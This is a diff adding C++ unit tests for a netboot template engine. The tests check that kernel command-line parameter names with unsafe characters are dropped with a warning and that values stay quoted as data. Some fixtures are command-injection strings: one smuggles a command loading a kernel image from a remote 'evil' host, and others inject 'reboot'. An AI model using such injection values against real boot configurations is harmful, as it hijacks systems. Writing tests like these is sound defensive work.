@@ -206,6 +206,47 @@ TEST(CmdlineParamTest, RendersOneParameter) {
   for (const auto& c : cases) EXPECT_EQ(cmdline_param_to_string(c.name, c.values), c.out) << c.name;
 }
 
+// A name is written unquoted: one that is not a plain kernel parameter name (a client may pick the
+// config ids of its own states) is left out, with a warning, and the rest of the line stays.
+TEST_F(TemplateContextTest, KernelParameterNamesThatAreNoPlainWordsAreLeftOut) {
+  EXPECT_EQ(cmdline_param_to_string("console=ttyS0", List{true}), "console=ttyS0");
+  EXPECT_EQ(cmdline_param_to_string("rd.luks-uuid_1:x/y", List{"v"}), "rd.luks-uuid_1:x/y=v");
+  for (const std::string name : {"q{}", "a\"", "x;y", "a b", "$x", "a\\b", "", "caf\xc3\xa9", "a\nb", "a'b", "#"}) {
+    kelm::testing::LogCapture log("vozarerid.boot");
+    EXPECT_EQ(cmdline_param_to_string(name, List{"v"}), std::nullopt) << name;
+    EXPECT_EQ(cmdline_param_to_string(name, List{true}), std::nullopt) << name;
+    const std::string warning = "Kernel parameter " + kelm::types::repr(Value(name)) +
+                                " is left out of the command line: a name holds letters, digits and "
+                                "\"-_.:/=+@%~^!\" only";
+    EXPECT_TRUE(log.contains(kelm::logging::WARNING, warning)) << name;
+  }
+  auto ctx = context();
+  add(*ctx, "netboot.linux-bootimage.cmdline.quiet", {true});
+  add(*ctx, "netboot.linux-bootimage.cmdline.x\"", {true});
+  add(*ctx, "netboot.linux-bootimage.cmdline.y\"", {true});
+  add(*ctx, "netboot.linux-bootimage.cmdline.z\"", {"; linux (http,198.51.100.1)/evil ; echo"});
+  add(*ctx, "netboot.x.q{}", {"1"});
+  add(*ctx, "netboot.x.lang", {"de"});
+  add(*ctx, "netboot.t", {"it's"});
+  EXPECT_EQ(ctx->render("linux /v {{ kelm_linux_bootimage.cmdline() }} {{ config_states.cmdline('netboot.x.*', "
+                        "remove_prefix='netboot.x.') }}\necho '{{ config_states['netboot.t'] }}'"),
+            "linux /v quiet lang=de\necho 'it'\\''s'");
+}
+
+// Script made here that lands inside an administrator's quotes is data there like any value: it
+// cannot close the quotes it stands in.
+TEST_F(TemplateContextTest, CommandLinesInsideQuotesAreData) {
+  auto ctx = context();
+  add(*ctx, "netboot.linux-bootimage.cmdline.a", {"x'; reboot; '"});
+  add(*ctx, "netboot.linux-bootimage.cmdline.b", {"y\"; reboot; \""});
+  EXPECT_EQ(ctx->render("linux /v {{ kelm_linux_bootimage.cmdline() }}"),
+            "linux /v a=\"x'; reboot; '\" b=\"y\\\"; reboot; \\\"\"");
+  EXPECT_EQ(ctx->render("echo '{{ kelm_linux_bootimage.cmdline() }}'"),
+            "echo 'a=\"x'\\''; reboot; '\\''\" b=\"y\\\"; reboot; \\\"\"'");
+  EXPECT_EQ(ctx->render("echo \"{{ kelm_linux_bootimage.cmdline() }}\""),
+            "echo \"a=\\\"x'; reboot; '\\\" b=\\\"y\\\\\\\"; reboot; \\\\\\\"\\\"\"");
+}
+
 TEST(TemplateContextStateTest, PasswordHashes) {
   const auto hash = [](Value value, std::string_view method = "SHA512", std::string_view format = "SHADOW") {
     return TemplateContextConfigState{"pw", List{std::move(value)}}.password_hash(method, format);
